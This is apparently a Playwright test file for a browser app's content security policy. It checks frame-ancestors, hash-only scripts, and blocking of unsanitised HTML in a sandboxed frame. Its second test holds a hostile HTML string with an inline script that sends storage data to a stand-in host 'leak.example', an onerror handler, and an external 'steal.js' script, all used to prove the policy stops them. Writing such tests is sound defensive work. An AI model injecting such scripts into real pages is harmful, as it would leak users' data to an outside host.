// The browser build's content security policy: declared in the page and sent by the server
// with frame-ancestors, and the second line behind the sanitiser, so that a script in
// service HTML that got past it still runs nowhere and reads nothing of the app's.
import { expect, test } from '../fixture';

import { openApp, resetStandIn } from '../pages/app';
import { HomePages, WORKERS } from '../pages/home';
import { NewsPages } from '../pages/news';

test.beforeEach(async ({ page }) => {
  await resetStandIn(page);
});

const directives = (policy: string) =>
  new Map(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .map(([name, ...v]) => [name, v]),
  );

test('the page declares its policy, the server sends it with frame-ancestors, and no page may frame the app', async ({
  page,
  watch,
}) => {
  const header = (await page.request.get('/')).headers()['content-security-policy'] ?? '';
  const sent = directives(header);
  expect(sent.get('frame-ancestors')).toEqual(["'none'"]);
  expect(sent.get('object-src')).toEqual(["'none'"]);
  expect(sent.get('script-src')?.[0]).toBe("'self'");
  // Beside the app's own origin only hashes: no inline script, no eval, no other host.
  expect(
    sent
      .get('script-src')
      ?.slice(1)
      .every((s) => /^'sha256-[A-Za-z0-9+/=]+'$/.test(s)),
  ).toBe(true);

  await openApp(page);
  await expect(page.getByTestId('privacyDisclosure.next')).toBeVisible();
  const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
  await expect(meta).toHaveCount(1);
  expect(`${await meta.getAttribute('content')}; frame-ancestors 'none'`).toBe(header);
  await expect(page.locator('script:not([src])')).toHaveCount(0);

  // Even the app's own origin cannot show it in a frame.
  await page.evaluate(() => {
    const frame = document.createElement('iframe');
    frame.id = 'framed-app';
    frame.src = '/';
    document.body.appendChild(frame);
  });
  const framed = (await (await page.locator('#framed-app').elementHandle())!.contentFrame())!;
  // The browser puts its own error page in place of the app.
  await expect.poll(() => framed.url(), { timeout: 5000 }).toMatch(/^chrome-error:/);
  expect(await framed.locator('#root').count()).toBe(0);
  watch.takeViolations();
});

test('a script in service HTML that got past the sanitiser neither runs nor reads the app’s storage', async ({
  page,
  watch,
}) => {
  const home = new HomePages(page);
  const news = new NewsPages(page);
  await home.signIn(WORKERS.fw);
  await home.showsHome();
  const before = await page.evaluate(() => JSON.stringify(Object.entries(localStorage)));
  await news.openFromHome();
  const hostile = page.getByTestId(/^news\.item\.\d+$/).filter({ hasText: 'Spot a fake message' });
  await hostile.locator('[data-testid$=".viewMore"]').click();
  const { element } = await news.articleFrame();
  // The sanitiser's own script was the app's, let in by hash; it reported the page's height.
  expect(watch.takeViolations()).toEqual([]);

  // The frame's page swapped for the service's HTML as it came, without the sanitiser and
  // without the page's own policy: only the app's policy, which the frame inherits, is left.
  const raw =
    '<!DOCTYPE html><html><body><p id="raw">Real officers will never ask for your code.</p>' +
    "<script>document.body.setAttribute('data-ran', 'script');" +
    "parent.postMessage(JSON.stringify({ kind: 'link', href: 'https://leak.example/?' + localStorage.length }), '*');</script>" +
    '<img src="/no-such-picture.png" onerror="document.body.setAttribute(\'data-ran\', \'handler\')" alt="">' +
    '<script src="https://scripts.example/steal.js"></script>' +
    '</body></html>';
  const posted = await page.evaluate(() => {
    const seen: unknown[] = [];
    (window as unknown as { __posted: unknown[] }).__posted = seen;
    window.addEventListener('message', (event) => seen.push(event.data));
    return seen.length;
  });
  await element.evaluate((frame, html) => {
    (frame as HTMLIFrameElement).srcdoc = html;
  }, raw);
  const frame = (await (await element.elementHandle())!.contentFrame())!;
  await expect(frame.locator('#raw')).toBeAttached();

  // Each way in is stopped by the policy: the inline script, the handler, the outside script.
  await expect
    .poll(() => frame.evaluate(() => document.querySelector('img')?.complete), { timeout: 5000 })
    .toBe(true);
  await page.waitForTimeout(300);
  const stopped = watch.takeViolations().join('\n');
  expect(stopped).toMatch(/script-src-elem stopped inline/);
  expect(stopped).toMatch(/script-src-attr stopped inline/);
  expect(stopped).toContain('script-src-elem stopped https://scripts.example/steal.js');
  expect(await frame.evaluate(() => document.body.getAttribute('data-ran'))).toBeNull();
  expect(await page.evaluate(() => (window as unknown as { __posted: unknown[] }).__posted.length)).toBe(
    posted,
  );

  // And a script that ran anyway would find no storage: the frame has no origin of its own.
  expect(await element.getAttribute('sandbox')).not.toContain('allow-same-origin');
  expect(
    await frame.evaluate(() => {
      try {
        return String(window.localStorage.length);
      } catch {
        return 'refused';
      }
    }),
  ).toBe('refused');
  expect(await page.evaluate(() => JSON.stringify(Object.entries(localStorage)))).toBe(before);
});
